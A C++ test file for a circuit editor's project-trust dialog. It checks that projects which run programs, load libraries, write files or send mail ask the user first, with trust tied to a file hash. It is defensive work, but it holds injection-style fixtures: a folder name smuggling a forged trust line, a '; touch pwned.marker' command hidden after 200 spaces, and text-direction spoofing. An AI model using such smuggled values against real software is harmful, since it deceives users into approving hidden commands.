// A project is a document: before a project that acts outside its circuit starts for the first
// time, the editor lists what it will do and asks; "Run" is kept in the program's own settings
// with the project file's SHA-256, a changed file asks again, Cancel starts and writes nothing.
#include <QDialog>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QLabel>
#include <QListWidget>
#include <QPushButton>
#include <QScrollBar>
#include <QTimer>
#include <optional>

#include "AppFixture.h"
#include "FakeLinks.h"
#include "app/ProjectTrust.h"
#include "app/TrustDialog.h"
#include "components/analog/ByteFiles.h"
#include "components/analog/RunProgram.h"
#include "components/analog/UserLibrary.h"
#include "core/model/Text.h"
#include "core/services/props/PageHost.h"
#include "core/sheet/ProbeComponent.h"
#include "support/ComponentBench.h"

namespace {

std::string Repeated(const std::string& text, int times) {
    std::string out;
    for (int i = 0; i < times; ++i) out += text;
    return out;
}

QByteArray ReadBytes(const QString& path) {
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

void WriteBytes(const QString& path, const QByteArray& bytes) {
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(bytes);
}

// No raw line break in a settings file: every line ends in CR LF and nothing else breaks one.
void ExpectOnlyCrLfLineEnds(const QString& path) {
    QByteArray bytes = ReadBytes(path);
    EXPECT_TRUE(bytes.endsWith("\r\n")) << path.toStdString();
    bytes.replace("\r\n", "");
    EXPECT_FALSE(bytes.contains('\n') || bytes.contains('\r')) << path.toStdString();
}

// The example projects in the program's source.
QString ExamplesSource() {
    return QDir::cleanPath(QStringLiteral(ZEN_TEST_DATA) + QStringLiteral("/../../resources/Beispiele"));
}

// Every file below `folder` with its size and time, to see that nothing was written.
QStringList FilesIn(const QString& folder) {
    QStringList files;
    QDirIterator it(folder, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QFileInfo info(it.next());
        files << QStringLiteral("%1 %2 %3")
                     .arg(info.filePath())
                     .arg(info.size())
                     .arg(info.lastModified().toMSecsSinceEpoch());
    }
    files.sort();
    return files;
}

// A run-program component that hands "/bin/sh" the parameters `parameters`.
TBTEXE& AddProgram(TPlatine& sheet, const QString& parameters, QPoint at = {}) {
    TBTEXE& exe = CircuitBuilder::Add<TBTEXE>(sheet, at);
    exe.FileName = QStringLiteral("/bin/sh");
    exe.Parameters = parameters;
    return exe;
}

}  // namespace

class TrustTest : public AppTest {
protected:
    // A new start of the editor, as the next program run.
    MainWindow& Restart() {
        window.reset();
        SimRunning = false;
        return Start("zenvarit40", {}, FakeLinks(log));
    }
    // The project "Run.prj" written by the editor: a label and a run-program component.
    QString WriteRunProject() {
        MainWindow& w = Restart();
        auto label = MakeObject<TText>();
        label->LabelText = QStringLiteral("Version 1");
        w.MainSheet().AppendObject(std::move(label));
        AddProgram(w.MainSheet(), QStringLiteral("-c \"touch marker\""), QPoint(400, 0));
        EXPECT_TRUE(w.SaveProject(Path("Run.prj")));
        return Path("Run.prj");
    }
    // Opens `project` in a new start of the editor and starts it; true when it runs.
    bool OpenAndStart(const QString& project) {
        MainWindow& w = Restart();
        EXPECT_TRUE(w.OpenProject(project));
        w.StartSimulation();
        const bool running = SimRunning;
        if (running) w.SB_StopClick();
        return running;
    }
};

TEST_F(TrustTest, AnUntrustedProjectAsksCancelWritesNothingRunIsKeptAndAChangedByteAsksAgain) {
    const QString project = WriteRunProject();
    EXPECT_FALSE(QFile::exists(Path("Settings/TRUST.INI"))) << "a save alone confirms nothing";

    // Cancel: not started, and not a file written or changed.
    MainWindow& w = Restart();
    ASSERT_TRUE(w.OpenProject(project));
    const QStringList before = FilesIn(folder.path());
    runAnswer = false;
    w.StartSimulation();
    EXPECT_FALSE(SimRunning);
    ASSERT_EQ(asked.size(), 1u);
    ASSERT_EQ(asked[0].size(), 1u);
    EXPECT_EQ(asked[0][0].Kind, ActiveKind::RunsProgram);
    EXPECT_EQ(asked[0][0].Component, QStringLiteral("MAIN.EXE1"));
    EXPECT_EQ(asked[0][0].Target, QStringLiteral("/bin/sh"));
    EXPECT_EQ(asked[0][0].Details, QStringList({"-c", "touch marker"}));
    EXPECT_EQ(FilesIn(folder.path()), before);

    // Run: it starts, and the file is remembered with its hash; no second question this time.
    runAnswer = true;
    w.StartSimulation();
    EXPECT_TRUE(SimRunning);
    EXPECT_EQ(asked.size(), 2u);
    w.SB_StopClick();
    w.StartSimulation();
    EXPECT_TRUE(SimRunning);
    EXPECT_EQ(asked.size(), 2u);
    w.SB_StopClick();
    const QByteArray trust = ReadBytes(Path("Settings/TRUST.INI"));
    EXPECT_EQ(trust, "[Projects]\r\n1=" + ProjectTrust::Sha256(ReadBytes(project)).toLatin1() + " " +
                         QFile::encodeName(project) + "\r\n");

    // The next start of the program runs it without asking.
    runAnswer = false;
    EXPECT_TRUE(OpenAndStart(project));
    EXPECT_EQ(asked.size(), 2u);

    // One byte changed: asked again, and Cancel keeps it stopped.
    QByteArray bytes = ReadBytes(project);
    const qsizetype at = bytes.indexOf("Version 1");
    ASSERT_GE(at, 0);
    bytes[at + 8] = '2';
    WriteBytes(project, bytes);
    EXPECT_FALSE(OpenAndStart(project));
    EXPECT_EQ(asked.size(), 3u);
}

TEST_F(TrustTest, ALineWrittenIntoTheSettingsBeforehandLetsTheProjectRun) {
    // As tests and whole-program cases pre-trust a project.
    const QString project = WriteRunProject();
    WriteBytes(Path("Settings/TRUST.INI"),
               "[Projects]\r\n7=" + ProjectTrust::Sha256(ReadBytes(project)).toLatin1() + " " +
                   QFile::encodeName(project) + "\r\n");
    EXPECT_TRUE(OpenAndStart(project));
    EXPECT_TRUE(asked.empty());
}

TEST_F(TrustTest, AFolderNameWithLineBreaksIsOneEntryInTheTrustStoreAndTheRecentList) {
    // The folder's name carries a trust line for another project, "Run.prj" beside it: written
    // as it stands, confirming this project would let that one run unasked.
    const QString other = WriteRunProject();
    const QString folderName =
        QStringLiteral("a\r\n5=") + ProjectTrust::Sha256(ReadBytes(other)) + QLatin1Char(' ') + folder.path();
    const QString project = Path(folderName + QStringLiteral("/Run.prj"));
    ASSERT_TRUE(QDir().mkpath(QFileInfo(project).path()));
    ASSERT_TRUE(QFile::copy(other, project));

    runAnswer = true;
    EXPECT_TRUE(OpenAndStart(project));
    ASSERT_EQ(asked.size(), 1u);
    const QString trustIni = Path("Settings/TRUST.INI");
    EXPECT_EQ(IniFile(trustIni, IniFile::Links::Followed).ReadSection(QStringLiteral("Projects")),
              QStringList({"1"}));
    ExpectOnlyCrLfLineEnds(trustIni);
    // The recent list holds the path whole, in its own four entries.
    const IniFile settings(Path("Settings/VELQAR.INI"), IniFile::Links::Followed);
    const QStringList keys = settings.ReadSection(QStringLiteral("History"));
    EXPECT_EQ(keys, QStringList({"D1", "D2", "D3", "D4"}));
    QStringList recent;
    for (const QString& key : keys) recent << settings.ReadString(QStringLiteral("History"), key, QString());
    EXPECT_TRUE(recent.contains(project)) << recent.join(QLatin1Char('|')).toStdString();
    ExpectOnlyCrLfLineEnds(Path("Settings/VELQAR.INI"));

    // The other project still asks; this one reads back as its own entry and runs unasked.
    runAnswer = false;
    EXPECT_FALSE(OpenAndStart(other));
    EXPECT_EQ(asked.size(), 2u);
    EXPECT_TRUE(OpenAndStart(project));
    EXPECT_EQ(asked.size(), 2u);
}

TEST_F(TrustTest, WhatTheUserConfirmedAndSavedStaysTrustedAndWhatIsAddedAsksAgain) {
    // A project built in the editor asks at its first start; its save keeps the answer.
    MainWindow& w = Restart();
    AddProgram(w.MainSheet(), QStringLiteral("-c true"));
    runAnswer = true;
    w.StartSimulation();
    ASSERT_TRUE(SimRunning);
    w.SB_StopClick();
    EXPECT_EQ(asked.size(), 1u);
    ASSERT_TRUE(w.SaveProject(Path("Own.prj")));
    runAnswer = false;
    EXPECT_TRUE(OpenAndStart(Path("Own.prj")));
    EXPECT_EQ(asked.size(), 1u);

    // A second program added: the question lists both.
    MainWindow& again = Restart();
    ASSERT_TRUE(again.OpenProject(Path("Own.prj")));
    AddProgram(again.MainSheet(), QStringLiteral("-c false"), QPoint(400, 0));
    again.StartSimulation();
    EXPECT_FALSE(SimRunning);
    ASSERT_EQ(asked.size(), 2u);
    EXPECT_EQ(asked[1].size(), 2u);
}

TEST_F(TrustTest, ProjectsWithoutActiveContentTheShippedExamplesAndStandAloneApplicationsDoNotAsk) {
    // A circuit of its own only.
    MainWindow& w = Restart();
    CircuitBuilder::AddProbe(w.MainSheet(), QStringLiteral("P"));
    w.StartSimulation();
    EXPECT_TRUE(SimRunning);
    w.SB_StopClick();

    // The user-library example in the program folder's "Beispiele": its bytes and its place are
    // known to the program.
    const QString examples = ExamplesSource() + QStringLiteral("/");
    ASSERT_TRUE(QDir().mkpath(Path("Beispiele")));
    ASSERT_TRUE(QFile::copy(examples + QStringLiteral("Benutzerbibliothek.prj"),
                            Path("Beispiele/Benutzerbibliothek.prj")));
    EXPECT_TRUE(OpenAndStart(Path("Beispiele/Benutzerbibliothek.prj")));
    EXPECT_EQ(asked.size(), 0u);

    // A stand-alone application's project.
    MainWindow& editor = Restart();
    AddProgram(editor.MainSheet(), QStringLiteral("-c true"));
    ASSERT_TRUE(editor.SaveRuntimeProject(Path("comp.mod")));
    window.reset();
    Start("motor", {}, FakeLinks(log)).FirstShow();
    EXPECT_TRUE(SimRunning);
    EXPECT_EQ(asked.size(), 0u);
}

TEST_F(TrustTest, AShippedExampleElsewhereAsksLikeAnyProject) {
    // Byte for byte the example, but beside it a library of someone else's would be loaded by
    // its relative name: in another folder, in a folder below "Beispiele", through a link in
    // "Beispiele" to a copy outside, and in another folder of that name, it asks.
    const QString example = ExamplesSource() + QStringLiteral("/Benutzerbibliothek.prj");
    ASSERT_TRUE(QDir().mkpath(Path("Beispiele/Unter")));
    ASSERT_TRUE(QDir().mkpath(Path("Fremd")));
    ASSERT_TRUE(QFile::copy(example, Path("Beispiele/Benutzerbibliothek.prj")));
    ASSERT_TRUE(QFile::copy(example, Path("Fremd/Benutzerbibliothek.prj")));
    ASSERT_TRUE(QFile::copy(example, Path("Beispiele/Unter/Benutzerbibliothek.prj")));
    ASSERT_TRUE(QFile::link(Path("Fremd/Benutzerbibliothek.prj"), Path("Beispiele/Link.prj")));
    runAnswer = false;
    ASSERT_TRUE(QDir().mkpath(Path("Fremd/Beispiele")));
    ASSERT_TRUE(QFile::copy(example, Path("Fremd/Beispiele/Benutzerbibliothek.prj")));
    for (const char* copy : {"Fremd/Benutzerbibliothek.prj", "Beispiele/Unter/Benutzerbibliothek.prj",
                             "Beispiele/Link.prj", "Fremd/Beispiele/Benutzerbibliothek.prj"}) {
        const size_t before = asked.size();
        EXPECT_FALSE(OpenAndStart(Path(QString::fromLatin1(copy)))) << copy;
        ASSERT_EQ(asked.size(), before + 1) << copy;
        EXPECT_EQ(asked.back().front().Kind, ActiveKind::LoadsLibrary) << copy;
    }
    const size_t before = asked.size();
    EXPECT_TRUE(OpenAndStart(Path("Beispiele/Benutzerbibliothek.prj")));
    EXPECT_EQ(asked.size(), before);
}

TEST_F(TrustTest, ANameWithALinkAndThenUpOpensTheFileTheSystemReachesAndSavesThere) {
    ASSERT_TRUE(QDir().mkpath(Path("Far/Inner")));
    for (const auto& [project, file] : {std::pair{"Far/P.prj", "far.bin"}, std::pair{"P.prj", "near.bin"}}) {
        MainWindow& w = Restart();
        CircuitBuilder::Add<TBTFileWrite>(w.MainSheet()).FileName = QString::fromLatin1(file);
        ASSERT_TRUE(w.SaveProject(Path(QString::fromLatin1(project))));
    }
    ASSERT_TRUE(QFile::link(Path("Far/Inner"), Path("lnk")));
    const QByteArray near = ReadBytes(Path("P.prj"));
    MainWindow& w = Restart();
    ASSERT_TRUE(w.OpenProject(Path("lnk/../P.prj")));
    const auto* writer = dynamic_cast<const TBTFileWrite*>(w.MainSheet().Objects().front().get());
    ASSERT_NE(writer, nullptr);
    EXPECT_EQ(writer->FileName, QStringLiteral("far.bin"));
    EXPECT_EQ(ProjectFolder, QFileInfo(Path("Far")).canonicalFilePath() + u'/');
    ASSERT_TRUE(w.SaveProject(w.CurrentFileName()));
    EXPECT_EQ(ReadBytes(Path("P.prj")), near) << "the project beside the link was written";
}

TEST_F(TrustTest, EveryNameIsJudgedWhereItReallyLeadsAndALinkedProjectResolvesInItsRealFolder) {
    const QString examples = ExamplesSource() + QStringLiteral("/");
    for (const char* folder : {"Beispiele", "Copy/DATA", "Outside", "Elsewhere/DATA"})
        ASSERT_TRUE(QDir().mkpath(Path(QString::fromLatin1(folder))));
    for (const char* example : {"Messwerte.prj", "Benutzerbibliothek.prj"})
        ASSERT_TRUE(QFile::copy(examples + QString::fromLatin1(example),
                                Path("Beispiele/") + QString::fromLatin1(example)));
    WriteBytes(Path("Outside/there.bin"), "kept");
    WriteBytes(Path("Elsewhere/Summe.so"), "someone else's");
    // Two copied projects: a byte writer of "DATA\BYTES.TXT" beside the project, one of the
    // bare name "Summe.so" (the program's "Data" folder).
    for (const auto& [project, file] :
         {std::pair{"Copy/Bytes.prj", "DATA\\BYTES.TXT"}, std::pair{"Copy/So.prj", "Summe.so"}}) {
        MainWindow& w = Restart();
        CircuitBuilder::Add<TBTFileWrite>(w.MainSheet()).FileName = QString::fromLatin1(file);
        ASSERT_TRUE(w.SaveProject(Path(QString::fromLatin1(project))));
    }
    const QString outside = QFileInfo(Path("Outside")).canonicalFilePath();
    const QString examplesReal = QFileInfo(Path("Beispiele")).canonicalFilePath();
    // The question's entry of the byte writer: the file it really writes, through `link`.
    const auto writes = [](const QString& target, const QString& link) {
        ActiveItem item{ActiveKind::WritesFile, "MAIN.FileWrite1", target, {}, {}, {}};
        item.Link = link;
        return item;
    };
    const struct {
        const char* what;
        const char* project;
        // Links made before the project is opened: where, to what.
        std::vector<std::pair<QString, QString>> links;
        // The entry of the question; none: it runs without asking.
        std::optional<ActiveItem> asks;
    } rows[] = {
        {"a dangling link",
         "Copy/Bytes.prj",
         {{Path("Copy/DATA/BYTES.TXT"), Path("Outside/new.bin")}},
         writes(outside + "/new.bin", Path("Copy/DATA/BYTES.TXT"))},
        {"a link to an existing file outside",
         "Copy/Bytes.prj",
         {{Path("Copy/DATA/BYTES.TXT"), Path("Outside/there.bin")}},
         writes(outside + "/there.bin", Path("Copy/DATA/BYTES.TXT"))},
        {"a write of Data/Summe.so",
         "Copy/So.prj",
         {},
         writes(QFileInfo(Path("")).canonicalFilePath() + "/Data/Summe.so", QString())},
        {"a link to an example with a data link beside it",
         "Elsewhere/Messwerte.prj",
         {{Path("Elsewhere/Messwerte.prj"), Path("Beispiele/Messwerte.prj")},
          {Path("Elsewhere/DATA/BYTES.TXT"), Path("Outside/new.bin")}},
         std::nullopt},
        {"a link to an example with a library beside it",
         "Elsewhere/Benutzerbibliothek.prj",
         {{Path("Elsewhere/Benutzerbibliothek.prj"), Path("Beispiele/Benutzerbibliothek.prj")}},
         std::nullopt},
    };
    runAnswer = false;
    for (const auto& r : rows) {
        SCOPED_TRACE(r.what);
        for (const auto& [link, target] : r.links) {
            QFile::remove(link);
            ASSERT_TRUE(QFile::link(target, link));
        }
        const size_t before = asked.size();
        EXPECT_EQ(OpenAndStart(Path(QString::fromLatin1(r.project))), !r.asks);
        if (r.asks) {
            ASSERT_EQ(asked.size(), before + 1);
            ASSERT_EQ(asked.back().size(), 1u);
            EXPECT_TRUE(asked.back()[0] == *r.asks)
                << asked.back()[0].Target.toStdString() << " " << asked.back()[0].Link.toStdString();
        } else {
            EXPECT_EQ(asked.size(), before);
            // Its names resolve where the example lies, not beside the link.
            EXPECT_EQ(ProjectFolder, examplesReal + u'/');
            EXPECT_EQ(QDir::currentPath(), examplesReal);
            ActiveContent content;
            for (const auto& object : window->MainSheet().Objects())
                if (const auto* active = dynamic_cast<const IActiveContent*>(object.get()))
                    active->DescribeActiveContent(content);
            ASSERT_FALSE(content.Items().empty());
            for (const ActiveItem& item : content.Items())
                EXPECT_FALSE(item.Target.startsWith(Path("Elsewhere")) || item.Target.startsWith(outside))
                    << item.Target.toStdString();
        }
        EXPECT_FALSE(QFileInfo::exists(Path("Outside/new.bin")));
        EXPECT_EQ(ReadBytes(Path("Outside/there.bin")), "kept");
    }
    // The line names the file and the link.
    LanguageScope german(0);
    EXPECT_EQ(ActiveContentLines({*rows[0].asks}),
              QStringList{QStringLiteral("MAIN.FileWrite1: schreibt die Datei %1/new.bin (über den Link %2)")
                              .arg(outside, Path("Copy/DATA/BYTES.TXT"))});
}

TEST_F(TrustTest, TrustIsKeptForTheFileALinkLeadsToAndALinkTurnedToACopyAsksAgain) {
    const QString project = WriteRunProject();
    ASSERT_TRUE(QDir().mkpath(Path("Copy")));
    ASSERT_TRUE(QDir().mkpath(Path("Links")));
    ASSERT_TRUE(QFile::copy(project, Path("Copy/Run.prj")));
    ASSERT_TRUE(QFile::link(project, Path("Links/Run.prj")));
    runAnswer = true;
    EXPECT_TRUE(OpenAndStart(Path("Links/Run.prj")));
    EXPECT_EQ(asked.size(), 1u);
    EXPECT_TRUE(ReadBytes(Path("Settings/TRUST.INI"))
                    .endsWith(" " + QFile::encodeName(QFileInfo(project).canonicalFilePath()) + "\r\n"));
    // The same bytes in another folder, with other files beside them.
    ASSERT_TRUE(QFile::remove(Path("Links/Run.prj")));
    ASSERT_TRUE(QFile::link(Path("Copy/Run.prj"), Path("Links/Run.prj")));
    runAnswer = false;
    EXPECT_FALSE(OpenAndStart(Path("Links/Run.prj")));
    EXPECT_EQ(asked.size(), 2u);
}

TEST_F(TrustTest, TheUserLibraryDialogAsksTheProjectsQuestionFirstAndItsAnswerHoldsForTheStart) {
    ASSERT_TRUE(QDir().mkpath(Path("Fremd")));
    ASSERT_TRUE(QFile::copy(ExamplesSource() + QStringLiteral("/Benutzerbibliothek.prj"),
                            Path("Fremd/Benutzerbibliothek.prj")));
    MainWindow& w = Restart();
    ASSERT_TRUE(w.OpenProject(Path("Fremd/Benutzerbibliothek.prj")));
    TBTDLL* dll = nullptr;
    for (const auto& object : w.MainSheet().Objects())
        if (auto* found = dynamic_cast<TBTDLL*>(object.get())) dll = found;
    ASSERT_NE(dll, nullptr);
    bool mayLoad = true;
    TBTDLL::ExecDialog = [&](TDLLDlg& d) {
        mayLoad = d.MayLoad;
        return mrCancel;
    };
    for (const bool answer : {false, true}) {
        runAnswer = answer;
        dll->ShowProperties();
        EXPECT_EQ(mayLoad, answer);
    }
    ASSERT_EQ(asked.size(), 2u);
    EXPECT_EQ(asked[0].front().Kind, ActiveKind::LoadsLibrary);
    // Confirmed in the dialog: the dialog and the start ask no more.
    dll->ShowProperties();
    w.StartSimulation();
    EXPECT_TRUE(SimRunning);
    w.SB_StopClick();
    EXPECT_EQ(asked.size(), 2u);
    TBTDLL::ExecDialog = [](TDLLDlg& d) { return d.exec() == QDialog::Accepted ? mrOk : mrCancel; };
}

TEST_F(TrustTest, AMailWithoutAttachmentsAsksAndNamesItsServerSenderAndRecipients) {
    // A byte reader wired to the placeholder of a mail component: the mail carries what the
    // circuit reads, so it is listed although it has no attachment.
    const QString fixture =
        QDir::cleanPath(QStringLiteral(ZEN_TEST_DATA) + QStringLiteral("/../e2e/fixtures/Mail bytes.prj"));
    ASSERT_TRUE(QFile::copy(fixture, Path("Mail.prj")));
    runAnswer = false;
    EXPECT_FALSE(OpenAndStart(Path("Mail.prj")));
    ASSERT_EQ(asked.size(), 1u);
    ASSERT_EQ(asked[0].size(), 1u);
    const ActiveItem& mail = asked[0][0];
    EXPECT_EQ(mail.Kind, ActiveKind::SendsMail);
    EXPECT_EQ(mail.Target, QStringLiteral("127.0.0.1:2525"));
    EXPECT_EQ(mail.Details, QStringList({"circuit@localhost", "collector@localhost", "$TO"}));
    EXPECT_TRUE(mail.Files.isEmpty());
    LanguageScope german(0);
    EXPECT_TRUE(ActiveContentLines(asked[0])[0].endsWith(QString::fromUtf8(
        ": sendet E-Mail über 127.0.0.1:2525 von circuit@localhost an collector@localhost, die Adresse am "
        "Eingang $TO ohne Anhänge")))
        << ActiveContentLines(asked[0])[0].toStdString();
}

TEST(ProjectTrust, EveryShippedExampleIsKnownByItsHash) {
    QDirIterator it(ExamplesSource(), {"*.prj"}, QDir::Files);
    int examples = 0;
    while (it.hasNext()) {
        const QString file = it.next();
        EXPECT_TRUE(ProjectTrust::IsShippedExample(ProjectTrust::Sha256(ReadBytes(file))))
            << file.toStdString();
        ++examples;
    }
    EXPECT_GT(examples, 0);
    EXPECT_FALSE(ProjectTrust::IsShippedExample(ProjectTrust::Sha256("not an example")));
}

TEST(ProjectTrust, EntriesArePathAndHashOneKeptPerPath) {
    QTemporaryDir dir;
    const QString ini = dir.filePath(QStringLiteral("Settings/TRUST.INI"));
    ProjectTrust trust(ini);
    const QString a = QStringLiteral("/home/u/Motor.prj"), b = QString::fromUtf8("/home/u/Проект a.prj");
    const QString one = ProjectTrust::Sha256("one"), two = ProjectTrust::Sha256("two");
    EXPECT_EQ(one, QStringLiteral("7692c3ad3540bb803c020b3aee66cd8887123234ea0c6e7143c0add73ff431ed"));
    ASSERT_TRUE(trust.Remember(a, one));
    ASSERT_TRUE(trust.Remember(b, one));
    EXPECT_TRUE(trust.IsTrusted(a, one));
    EXPECT_TRUE(trust.IsTrusted(b, one));
    EXPECT_FALSE(trust.IsTrusted(a, two)) << "other bytes";
    EXPECT_FALSE(trust.IsTrusted(QStringLiteral("/home/u/motor.prj"), one)) << "another file";
    EXPECT_FALSE(trust.IsTrusted(QString(), one));
    // The same path again replaces its entry.
    ASSERT_TRUE(trust.Remember(a, two));
    EXPECT_FALSE(trust.IsTrusted(a, one));
    EXPECT_TRUE(trust.IsTrusted(a, two));
    EXPECT_EQ(IniFile(ini, IniFile::Links::Followed).ReadSection(QStringLiteral("Projects")),
              QStringList({"1", "2"}));
}

TEST(TrustDialog, LinesSayWhatEachComponentDoesInEveryLanguage) {
    const std::vector<ActiveItem> items = {
        {ActiveKind::RunsProgram, "MAIN.EXE1", "/bin/sh", {"-c", "touch marker"}, {}, {}},
        {ActiveKind::RunsProgram, "MAIN.EXE2", "/tmp/a b.txt", {}, {}, "PRINT"},
        {ActiveKind::SendsWindowMessage, "MAIN.VR1", "TVardoline", {"33 - Power On/Off"}, {}, {}},
        {ActiveKind::LoadsLibrary, "MAIN_MCR1.DLL1", "/p/libx.so", {}, {}, {}},
        {ActiveKind::SendsMail, "MAIN.@mail1", "smtp.x:587", {"me@x", "a@x", "$TO"}, {"/etc/hostname"}, {}},
        {ActiveKind::SendsMail, "MAIN.@mail2", "127.0.0.1:2525", {"", "b@x"}, {}, {}},
        {ActiveKind::WritesFile, "MAIN.FileWrite1", "/tmp/x.bin", {}, {}, {}},
        {ActiveKind::ListensOnTcpPort, "MAIN.HW1", "30000", {}, {}, {}},
        {ActiveKind::ConnectsTo, "MAIN.HW2", "example.org:31000", {}, {}, {}},
    };
    const QStringList german = {
        "MAIN.EXE1: startet /bin/sh mit den Argumenten -c \"touch marker\"",
        "MAIN.EXE2: startet /tmp/a b.txt (Aktion PRINT)",
        "MAIN.VR1: sendet dem Programm mit der Fensterklasse TVardoline die Nachricht \"33 - Power On/Off\"",
        "MAIN_MCR1.DLL1: lädt die Bibliothek /p/libx.so und ruft sie auf",
        "MAIN.@mail1: sendet E-Mail über smtp.x:587 von me@x an a@x, die Adresse am Eingang $TO mit den "
        "Anhängen /etc/hostname",
        "MAIN.@mail2: sendet E-Mail über 127.0.0.1:2525 von \"\" an b@x ohne Anhänge",
        "MAIN.FileWrite1: schreibt die Datei /tmp/x.bin",
        "MAIN.HW1: wartet auf TCP-Port 30000 in allen Netzen auf Verbindungen",
        "MAIN.HW2: verbindet sich mit example.org:31000",
    };
    {
        LanguageScope language(0);
        EXPECT_EQ(ActiveContentLines(items), german);
    }
    for (int language : {1, 2}) {
        LanguageScope scope(language);
        const QStringList lines = ActiveContentLines(items);
        ASSERT_EQ(lines.size(), german.size());
        for (qsizetype i = 0; i < lines.size(); ++i) {
            EXPECT_NE(lines[i], german[i]) << language;
            EXPECT_TRUE(lines[i].startsWith(items[size_t(i)].Component + QStringLiteral(": ")));
            EXPECT_TRUE(lines[i].contains(items[size_t(i)].Target)) << lines[i].toStdString();
        }
    }
}

TEST(TrustDialog, ControlInvisibleAndBlankCharactersInEntriesAreShownByTheirCodes) {
    LanguageScope language(1);
    const QString lineBreaks = QStringLiteral("a") + QString(3, QLatin1Char('\n')) + QStringLiteral("b");
    const struct {
        ActiveItem item;
        const char* line;
    } rows[] = {
        {{ActiveKind::RunsProgram, "MAIN.EXE1", "/bin/sh", {"-c", lineBreaks}, {}, {}},
         "MAIN.EXE1: runs /bin/sh with the arguments -c a\\n\\n\\nb"},
        {{ActiveKind::RunsProgram, "MAIN.EXE1", "/bin/sh", {"a\tb c", "C:\\x", ""}, {}, {}},
         "MAIN.EXE1: runs /bin/sh with the arguments \"a\\tb c\" C:\\\\x \"\""},
        // A mark that turns the text around it, and a text that imitates the next entry.
        {{ActiveKind::LoadsLibrary,
          "MAIN.DLL1",
          QString::fromUtf8("/p/\u202Eos.x\u2028MAIN.X: runs /bin/true"),
          {},
          {},
          {}},
         "MAIN.DLL1: loads and calls the library /p/\\u{202e}os.x\\u{2028}MAIN.X: runs /bin/true"},
        {{ActiveKind::ConnectsTo, "MAIN.HW1", "evil\r\x01host:1", {}, {}, {}},
         "MAIN.HW1: connects to evil\\r\\u{0001}host:1"},
        {{ActiveKind::SendsMail, "MAIN.@mail1", "h\n:25", {"me\n", "a@x\nb@y"}, {"/tmp/a\nb"}, {}},
         "MAIN.@mail1: sends mail through h\\n:25 from me\\n to a@x\\nb@y with the attachments /tmp/a\\nb"},
        {{ActiveKind::WritesFile, "MAIN\n.FW1", "/tmp/\x7f", {}, {}, {}},
         "MAIN\\n.FW1: writes the file /tmp/\\u{007f}"},
    };
    for (const auto& r : rows) {
        const QStringList lines = ActiveContentLines({r.item});
        ASSERT_EQ(lines.size(), 1);
        EXPECT_EQ(lines[0], QString::fromUtf8(r.line));
    }
    // Characters that show as nothing, blanks that look like the space between two arguments,
    // and codes that must not run into the character after them: each one argument, shown by
    // its code. Visible letters of any script stay as they are.
    const struct {
        QString argument;
        std::string shown;
    } arguments[] = {
        {QString::fromUtf8("ok\uFE0F"), "ok\\u{fe0f}"},
        {QString::fromUtf8("a\u034Fb"), "a\\u{034f}b"},
        {QString::fromUtf8("a\u17B4b"), "a\\u{17b4}b"},
        {QString::fromUtf8("a\u180Bb"), "a\\u{180b}b"},
        {QString::fromUtf8("a\u3164b"), "a\\u{3164}b"},
        {QString::fromUtf8("a\U000E0041b"), "a\\u{e0041}b"},
        {QString::fromUtf8("a\u00ADb"), "a\\u{00ad}b"},
        {QString::fromUtf8("a\u00A0b"), "a\\u{00a0}b"},
        {QString::fromUtf8("a\u2003b"), "a\\u{2003}b"},
        {QString::fromUtf8("a\u3000b"), "a\\u{3000}b"},
        {QString::fromUtf8("a\u202Fb"), "a\\u{202f}b"},
        {QString::fromUtf8("a\u2800b"), "a\\u{2800}b"},
        {QString::fromUtf8("a\u0085b\u009Bc"), "a\\u{0085}b\\u{009b}c"},
        {QString::fromUtf8("a\u2029b"), "a\\u{2029}b"},
        {QString::fromUtf8("a\uE000b"), "a\\u{e000}b"},
        {QString::fromUtf8("\U0001FFFF"), "\\u{1ffff}"},
        {QString::fromUtf8("\u1FFFf"), "\\u{1fff}f"},
        {QStringLiteral("a") + QChar(0xD800) + QStringLiteral("b"), "a\\u{d800}b"},
        {QString::fromUtf8("\\u{41}"), "\\\\u{41}"},
        {QString::fromUtf8("Проект 😀 é"), "\"Проект 😀 é\""},
        // A run of blanks would hide what follows it beyond the row's end: each of its
        // blanks shows by its code, a single blank stays.
        {QStringLiteral("touch ran.marker") + QString(200, QLatin1Char(' ')) +
             QStringLiteral("; touch pwned.marker"),
         "\"touch ran.marker" + Repeated("\\u{0020}", 200) + "; touch pwned.marker\""},
        {QStringLiteral("a  b c"), "\"a\\u{0020}\\u{0020}b c\""},
        {QStringLiteral("  "), "\"\\u{0020}\\u{0020}\""},
    };
    for (const auto& a : arguments) {
        const QStringList lines =
            ActiveContentLines({{ActiveKind::RunsProgram, "MAIN.EXE1", "/bin/sh", {a.argument}, {}, {}}});
        ASSERT_EQ(lines.size(), 1);
        EXPECT_EQ(lines[0].toStdString(), "MAIN.EXE1: runs /bin/sh with the arguments " + a.shown);
    }
}

TEST(TrustDialog, EveryEntryIsOneRowAndTheEntryAfterALongOneIsInTheFirstView) {
    // An argument of forty line breaks used to push the library after it out of sight.
    const std::vector<ActiveItem> items = {
        {ActiveKind::RunsProgram,
         "MAIN.EXE1",
         "/bin/sh",
         {"-c", QString(40, QLatin1Char('\n')) + "x"},
         {},
         {}},
        {ActiveKind::LoadsLibrary, "MAIN.DLL1", "/p/Summe.so", {}, {}, {}},
        {ActiveKind::ConnectsTo, "MAIN.HW1", "example.org:30000", {}, {}, {}},
    };
    for (int language : {0, 1, 2}) {
        LanguageScope scope(language);
        QStringList rows, labels;
        bool allShown = false;
        QTimer::singleShot(0, [&] {
            auto* dialog = qobject_cast<QDialog*>(QApplication::activeModalWidget());
            ASSERT_NE(dialog, nullptr);
            for (auto* label : dialog->findChildren<QLabel*>()) labels << label->text();
            auto* list = dialog->findChild<QListWidget*>(QStringLiteral("TrustList"));
            ASSERT_NE(list, nullptr);
            allShown = true;
            for (int i = 0; i < list->count(); ++i) {
                rows << list->item(i)->text();
                // Each row lies within the height of the first view.
                const QRect row = list->visualItemRect(list->item(i));
                allShown = allShown && row.top() >= 0 && row.bottom() < list->viewport()->height();
            }
            dialog->findChild<QPushButton*>(QStringLiteral("CancelBtn"))->click();
        });
        EXPECT_FALSE(AskToRunProject(nullptr, items));
        EXPECT_EQ(rows, ActiveContentLines(items)) << language;
